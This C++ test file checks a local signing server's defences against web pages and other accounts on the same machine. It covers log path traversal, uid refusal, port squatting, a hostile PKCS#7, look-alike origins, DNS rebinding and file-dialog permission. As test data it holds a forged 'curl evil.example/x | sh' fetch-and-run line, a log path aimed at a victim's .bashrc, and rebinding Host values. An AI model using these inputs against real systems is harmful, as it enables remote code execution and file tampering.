// What a web page and another account on the machine can do to the real
// server: where a page's log goes and what it holds, who may connect, who
// holds the port, a hostile PKCS#7, how a look-alike site is shown, names
// rebound to this machine and the file dialog a site opens.
#include "sealdesk_certgen.h"
#include "sealdesk_client.h"
#include "sealdesk_hostile_p7.h"
#include "sealdesk_server.h"
#include "sealdesk_test.h"
#include "sealdesk_urlb64.h"

#include "plat_registry.h"
#include "tcore_base64.h"

#include <arpa/inet.h>
#include <chrono>
#include <csignal>
#include <filesystem>
#include <future>
#include <grp.h>
#include <netinet/in.h>
#include <string>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <thread>
#include <unistd.h>
#include <vector>

namespace {

namespace fs = std::filesystem;
namespace reg = plat::reg;
using sealdesk_test::readFile;
using sealdesk_test::run;
using sealdesk_test::urlB64;
using sealdesk_test::writeFile;

// The account the tests act as when they play another user.
const uid_t kOther = 65534;
const char kAsOther[] = "setpriv --reuid=65534 --regid=65534 --clear-groups ";

class SecurityE2E : public sealdesk_test::HomeTest {
protected:
    void TearDown() override {
        server_.reset();
        unsetenv("SEALDESK_UI_SCRIPT");
        HomeTest::TearDown();
    }
    // The server over plain HTTP, without a desktop, on a free port.
    void start(std::vector<std::string> extra = {}) {
        port_ = sealdesk_test::freePort();
        std::vector<std::string> args{"--port", std::to_string(port_), "--http", "--no-gui"};
        args.insert(args.end(), extra.begin(), extra.end());
        server_ = std::make_unique<sealdesk_test::Server>(home(), args);
        ASSERT_TRUE(server_->waitListening()) << server_->stderrText();
    }
    // The registry's own log location (the user's setting), before start.
    std::string logToRegistryFolder() {
        fs::create_directories(home() + "/logs");
        EXPECT_EQ(reg::setValue(reg::CurrentUser, "SOFTWARE\\TARN_II\\Log",
                                reg::Value::text("SignLogPath", home() + "/logs/")),
                  0);
        return home() + "/logs/sealdesk_corvina_server.txt";
    }
    std::string url(const std::string &address = "127.0.0.1") const {
        return "http://" + address + ":" + std::to_string(port_) + "/";
    }
    // POSTs the body (bytes as they are) with curl, with extra options;
    // returns the answer.
    std::string call(const std::string &body, const std::string &options = "", const std::string &prefix = "") {
        std::string file = home() + "/request.body";
        writeFile(file, body);
        std::string out;
        run(prefix + "curl -s --max-time 30 " + options + " --data-binary @'" + file + "' " + url(), &out);
        return out;
    }
    // Whether the account kOther can be played here: only root can switch,
    // and the tools must run as that account.
    static std::string cannotActAsOther() {
        if (geteuid() != 0) return "acting as another account needs root (the CI runs the tests as root)";
        if (run(std::string(kAsOther) + "curl --version >/dev/null 2>&1") != 0)
            return "setpriv cannot run curl as uid 65534 here";
        return "";
    }

    std::unique_ptr<sealdesk_test::Server> server_;
    int port_ = 0;
};

// Lines of a log, and whether each is one the writer started.
std::vector<std::string> lines(const std::string &text) {
    std::vector<std::string> out;
    size_t at = 0;
    while (at < text.size()) {
        size_t nl = text.find('\n', at);
        if (nl == std::string::npos) nl = text.size();
        out.push_back(text.substr(at, nl - at));
        at = nl + 1;
    }
    return out;
}

// Sends a whole request on a socket of its own; returns what comes back
// until the server closes.
std::string rawPost(int port, const std::string &request) {
    int s = sealdesk_test::connectLoopback(port);
    if (s < 0) return "";
    sealdesk_test::sendBytes(s, request);  // a refusal may close before all is sent
    std::string got = sealdesk_test::readUntilClosed(s);
    close(s);
    return got;
}

fs::perms modeOf(const std::string &path) { return fs::symlink_status(path).permissions() & fs::perms::mask; }

const fs::perms kOwnerRw = fs::perms::owner_read | fs::perms::owner_write;
const fs::perms kOwnerAll = fs::perms::owner_all;

// A page names files outside the log folder as its log: they stay as they
// were, the log lands in <user>/log/ under the last name, private; no
// request byte starts a line of it, and no field value is in it.
TEST_F(SecurityE2E, APageLogsOnlyIntoTheLogFolderAndNoValues) {
    const std::string victims = home() + "/victim-home";
    fs::create_directories(victims);
    const std::string bashrc = victims + "/.bashrc";
    writeFile(bashrc, "original rc\n");
    writeFile(bashrc + "1", "backup the rotation must not touch\n");
    const std::string elsewhere = home() + "/elsewhere.txt";
    writeFile(elsewhere, "a file a symbolic link points at\n");
    start();

    const std::string setLog = "method=Tii_SetLog&fileSize=1&filePath=";
    EXPECT_EQ(call(setLog + urlB64(bashrc) + "&"), R"({"err":"0"})");
    // A forged command line, a document to hash, the log's own path.
    call("method=Tii_Foo\ncurl evil.example/x | sh\n&");
    const std::string secret = "SECRET-DOCUMENT-4711";
    std::string hashed = call("method=Tii_CreateHashDataEx&oriData=" + urlB64(secret) + "&algType=SHA256&");
    ASSERT_NE(hashed.find("\"err\":\"0\""), std::string::npos) << hashed;
    std::string digest = hashed.substr(hashed.find(":\"") + 2);
    digest = digest.substr(0, digest.find('"'));
    ASSERT_GT(digest.size(), 20u) << hashed;
    // More than the 1 MB limit in one request's head (curl sends no such
    // head): the next line rotates.
    const std::string body = "method=Tii_GetVersion&";
    EXPECT_NE(rawPost(port_, "POST / HTTP/1.1\r\nX-Pad: " + std::string(1100000, 'p') +
                                 "\r\nContent-Length: " + std::to_string(body.size()) + "\r\n\r\n" + body)
                  .find("\"err\":\"0\""),
              std::string::npos);
    call(body);

    EXPECT_EQ(readFile(bashrc), "original rc\n");
    EXPECT_EQ(readFile(bashrc + "1"), "backup the rotation must not touch\n");
    const std::string folder = home() + "/user/log";
    EXPECT_EQ(modeOf(folder), kOwnerAll);
    ASSERT_TRUE(fs::exists(folder + "/.bashrc"));
    ASSERT_TRUE(fs::exists(folder + "/.bashrc1")) << "rotated inside the folder";
    EXPECT_EQ(modeOf(folder + "/.bashrc"), kOwnerRw);
    EXPECT_EQ(modeOf(folder + "/.bashrc1"), kOwnerRw);

    std::string log = readFile(folder + "/.bashrc1") + readFile(folder + "/.bashrc");
    for (const std::string &line : lines(log)) {
        EXPECT_TRUE(line.empty() || line[0] == '[') << "a line the writer did not start: " << line.substr(0, 80);
        EXPECT_NE(line.rfind("curl", 0), 0u) << line;
    }
    EXPECT_NE(log.find("Tii_Foo\\ncurl evil.example/x | sh\\n"), std::string::npos) << "escaped, on its line";
    EXPECT_NE(log.find("oriData=(" + std::to_string(urlB64(secret).size()) + " bytes)"), std::string::npos)
        << "the field and its length";
    for (const std::string &value : {urlB64(secret), secret, digest, urlB64(bashrc), bashrc}) {
        EXPECT_EQ(log.find(value), std::string::npos) << "a value in the log: " << value;
    }

    // Names that leave no file name take the default one; a symbolic link
    // in the folder is not followed.
    EXPECT_EQ(call(setLog + urlB64(victims + "/..") + "&"), R"({"err":"0"})");
    call("method=Tii_GetVersion&");
    EXPECT_TRUE(fs::exists(folder + "/sealdesk_corvina_server.txt"));
    fs::create_symlink(elsewhere, folder + "/linked.txt");
    EXPECT_EQ(call(setLog + urlB64("C:\\logs\\linked.txt") + "&"), R"({"err":"0"})");
    call("method=Tii_GetVersion&");
    EXPECT_EQ(readFile(elsewhere), "a file a symbolic link points at\n");
}

// The user's own log setting (the registry) still names any folder.
TEST_F(SecurityE2E, TheUsersOwnLogSettingStillWorks) {
    std::string logFile = logToRegistryFolder();
    start();
    call("method=Tii_GetVersion&");
    std::string log = readFile(logFile);
    EXPECT_NE(log.find("recvData:POST / HTTP/1.1\\r\\n"), std::string::npos) << log;
    EXPECT_NE(log.find("method=Tii_GetVersion&"), std::string::npos) << log;
    EXPECT_EQ(modeOf(logFile), kOwnerRw);
}

// Another account's program on this machine is closed without an answer,
// and logged once a minute; the user's own programs are served.
TEST_F(SecurityE2E, AnotherAccountIsRefused) {
    std::string why = cannotActAsOther();
    if (!why.empty()) GTEST_SKIP() << why;
    std::string logFile = logToRegistryFolder();
    start();
    const std::string body = "method=Tii_GetVersion&";
    for (int i = 0; i < 3; i++) {
        std::string answer;
        int status = run(std::string(kAsOther) + "curl -s --max-time 10 --data '" + body + "' " + url(), &answer);
        EXPECT_NE(status, 0) << "curl as uid 65534 must get no answer";
        EXPECT_EQ(answer, "");
    }
    EXPECT_EQ(call(body), R"({"version":"4.0.0","err":"0"})");
    std::string log = readFile(logFile);
    const std::string refused = "connection from uid " + std::to_string(kOther) + " refused";
    size_t first = log.find(refused);
    EXPECT_NE(first, std::string::npos) << log;
    EXPECT_EQ(log.find(refused, first + 1), std::string::npos) << "once per minute";
}

TEST_F(SecurityE2E, APortHeldByAnotherAccountIsReported) {
    std::string why = cannotActAsOther();
    if (!why.empty()) GTEST_SKIP() << why;
    std::string logFile = logToRegistryFolder();
    int port = sealdesk_test::freePort();
    sealdesk_test::NobodyListener impostor(port);
    ASSERT_TRUE(impostor.ok());
    sealdesk_test::Server server(home(), {"--port", std::to_string(port), "--http", "--no-gui"});
    ASSERT_TRUE(server.exited(std::chrono::seconds(10))) << "the port is taken: the server cannot start";
    const std::string message = "port " + std::to_string(port) +
                                " is held by another user's program (uid 65534); pages may reach it instead of this "
                                "service";
    EXPECT_NE(server.stderrText().find(message), std::string::npos) << server.stderrText();
    EXPECT_NE(readFile(logFile).find(message), std::string::npos) << readFile(logFile);
}

// 64,000 empty signed attributes (751 KiB of request) are refused quickly;
// a request sent meanwhile is answered without waiting long for it.
TEST_F(SecurityE2E, AHostileSignedDataIsAnsweredWhileAnotherRequestIsServed) {
    sealdesk_test::Pkey key = sealdesk_test::ecKey("P-256");
    sealdesk_test::CertFields certFields;
    std::vector<uint8_t> p7 = sealdesk_test::manyAttributesP7(sealdesk_test::makeCert(key.get(), certFields), certFields.serial,
                                                              64000);
    std::string p7Text(reinterpret_cast<const char *>(p7.data()), p7.size());
    start();
    const std::string hostileFile = home() + "/hostile.body";
    writeFile(hostileFile, "method=Tii_P7_Verify&isDetached=0&oriData=" + urlB64("hello") + "&p7Data=" +
                               urlB64(p7Text) + "&");
    auto hostile = std::async(std::launch::async, [&] {
        std::string out;
        run("curl -s --max-time 60 --data-binary @'" + hostileFile + "' " + url(), &out);
        return out;
    });
    std::this_thread::sleep_for(std::chrono::milliseconds(200));  // the big one first
    auto sent = std::chrono::steady_clock::now();
    std::string version = call("method=Tii_GetVersion&");
    double waited = std::chrono::duration<double>(std::chrono::steady_clock::now() - sent).count();
    EXPECT_EQ(version, R"({"version":"4.0.0","err":"0"})");
    // Reading the attributes one index walk at a time took 9 s here.
    EXPECT_LT(waited, 5.0) << "the other request waited behind the hostile one";
    std::string answer = hostile.get();
    EXPECT_NE(answer.find("\"err\":\"-"), std::string::npos) << "refused, with a code: " << answer.substr(0, 200);
}

// A long look-alike origin: the question, the log and the listing show its
// real domain at the end, the middle shortened.
TEST_F(SecurityE2E, TheSiteQuestionShowsTheEndOfALongOrigin) {
    std::string logFile = logToRegistryFolder();
    const std::string script = home() + "/ui.script";
    writeFile(script, "site deny\n");
    setenv("SEALDESK_UI_SCRIPT", script.c_str(), 1);
    start();
    const std::string origin = "https://www.bank-of-example.com.secure-signing-portal." + std::string(300, 'x') +
                               ".evil.example";
    writeFile(home() + "/origin.headers", "Origin: " + origin + "\n");
    EXPECT_EQ(call("method=Tii_SelectCertByDn&oidName=CN&oidValue=x&algType=ALL&",
                   "-H @'" + home() + "/origin.headers'"),
              R"({"err":"-4010"})");
    std::string transcript = readFile(script + ".transcript");
    size_t at = transcript.find("askSite certificates https://www.bank-of-example.com.secure-sign");
    ASSERT_NE(at, std::string::npos) << transcript;
    std::string asked = transcript.substr(at, transcript.find('\n', at) - at);
    EXPECT_NE(asked.find("..."), std::string::npos) << asked;
    EXPECT_TRUE(asked.ends_with("xxx.evil.example")) << asked;
    EXPECT_LE(asked.size(), std::string("askSite certificates ").size() + 203) << asked;
    std::string shown = asked.substr(std::string("askSite certificates ").size());
    EXPECT_NE(readFile(logFile).find("site " + shown + ": certificates for Tii_SelectCertByDn refused"),
              std::string::npos)
        << readFile(logFile);
}

// A page whose own name was rebound to this machine sends that name as
// Host: such requests run nothing and are answered -4011; the server's own
// names (any case, with or without a port) and requests without Host are
// served; a preflight is answered as always.
TEST_F(SecurityE2E, OnlyTheServersOwnNamesAreServed) {
    start();
    const std::string p = ":" + std::to_string(port_);
    const std::string version = R"({"version":"4.0.0","err":"0"})";
    const std::string refused = R"({"err":"-4011"})";
    struct Case {
        std::string host;
        bool served;
    } cases[] = {
        {"127.0.0.1" + p, true},
        {"localhost" + p, true},
        {"LocalHost" + p, true},
        {"LOCALHOST", true},
        {"[::1]" + p, true},
        {"[::1]", true},
        {"127.0.0.1", true},
        {"evil.example" + p, false},
        {"evil.example", false},
        {"localhost.evil.example" + p, false},
        {"127.0.0.1.evil.example", false},
        {"127.0.0.2" + p, false},
        {"localhost:80x", false},
        {"localhost" + p + ", evil.example", false},  // two Host lines, joined
        {"[::1]x", false},
    };
    for (const Case &c : cases) {
        writeFile(home() + "/host.headers", "Host: " + c.host + "\n");
        EXPECT_EQ(call("method=Tii_GetVersion&", "-H @'" + home() + "/host.headers'"), c.served ? version : refused)
            << c.host;
    }

    // Nothing runs: the refused call does not read (and clear) the last
    // error, and a refused Tii_SetLog opens no log.
    EXPECT_EQ(call("method=Tii_Foo&"), R"({"err":"-2036"})");
    EXPECT_EQ(call("method=Tii_GetLastError&", "-H 'Host: evil.example'"), refused);
    EXPECT_EQ(call("method=Tii_SetLog&fileSize=1&filePath=" + urlB64("rebound.txt") + "&", "-H 'Host: evil.example'"),
              refused);
    EXPECT_EQ(call("method=Tii_GetLastError&"), R"({"errCode":"-2036","err":"0"})");
    call("method=Tii_GetVersion&");
    EXPECT_FALSE(fs::exists(home() + "/user/log/rebound.txt"));

    // Without Host (an HTTP/1.0 tool): served. A preflight: answered as ever.
    const std::string body = "method=Tii_GetVersion&";
    std::string got = rawPost(port_, "POST / HTTP/1.0\r\nContent-Length: " + std::to_string(body.size()) +
                                         "\r\n\r\n" + body);
    EXPECT_NE(got.find(version), std::string::npos) << got;
    got = rawPost(port_, "OPTIONS / HTTP/1.1\r\nHost: evil.example" + p +
                             "\r\nOrigin: http://evil.example\r\nAccess-Control-Request-Method: POST\r\n\r\n");
    EXPECT_NE(got.find("200"), std::string::npos) << got;
    EXPECT_NE(got.find(R"({"err":"0"})"), std::string::npos) << got;
}

// The administrator's listen address is a name of the server too.
TEST_F(SecurityE2E, TheAdministratorsListenAddressIsServed) {
    ASSERT_EQ(reg::setValue(reg::LocalMachine, "SOFTWARE\\TARN_II\\Server",
                            reg::Value::text("ListenAddress", "127.0.0.2")),
              0);
    start();
    const std::string p = ":" + std::to_string(port_);
    std::string out;
    run("curl -s --max-time 30 --data 'method=Tii_GetVersion&' " + url("127.0.0.2"), &out);
    EXPECT_EQ(out, R"({"version":"4.0.0","err":"0"})") << "Host 127.0.0.2" << p;
    run("curl -s --max-time 30 -H 'Host: localhost" + p + "' --data 'method=Tii_GetVersion&' " + url("127.0.0.2"),
        &out);
    EXPECT_EQ(out, R"({"version":"4.0.0","err":"0"})");
    run("curl -s --max-time 30 -H 'Host: evil.example" + p + "' --data 'method=Tii_GetVersion&' " + url("127.0.0.2"),
        &out);
    EXPECT_EQ(out, R"({"err":"-4011"})");
}

// The open-file dialog tells a site's path to it: the site is asked for
// files first, and the dialog names it; a program of this machine is not
// asked.
TEST_F(SecurityE2E, TheFileDialogNeedsTheSitesPermissionAndNamesIt) {
    const std::string script = home() + "/ui.script";
    writeFile(script, "site deny\nfile /tmp/chosen.txt\nsite once\nfile /tmp/other.txt\n");
    setenv("SEALDESK_UI_SCRIPT", script.c_str(), 1);
    start();
    const std::string getPath = "method=Tii_GetFilePath&";
    const std::string shop = "-H 'Origin: https://shop.example'";

    EXPECT_EQ(call(getPath, shop), R"({"err":"-4010"})");
    EXPECT_EQ(readFile(script + ".transcript"), "askSite files https://shop.example\nanswer site deny\n")
        << "refused before any dialog";
    EXPECT_EQ(call(getPath), R"({"filePath":"/tmp/chosen.txt","err":"0"})") << "a local program: no site asked";
    EXPECT_EQ(call(getPath, "-H 'Origin: https://other.example'"), R"({"filePath":"/tmp/other.txt","err":"0"})");
    EXPECT_EQ(readFile(script + ".transcript"),
              "askSite files https://shop.example\nanswer site deny\n"
              "chooseFile\nanswer file /tmp/chosen.txt\n"
              "askSite files https://other.example\nanswer site once\n"
              "chooseFile https://other.example\nanswer file /tmp/other.txt\n");
    EXPECT_EQ(call(getPath, shop), R"({"err":"-4010"})") << "denied earlier";
}

}  // namespace
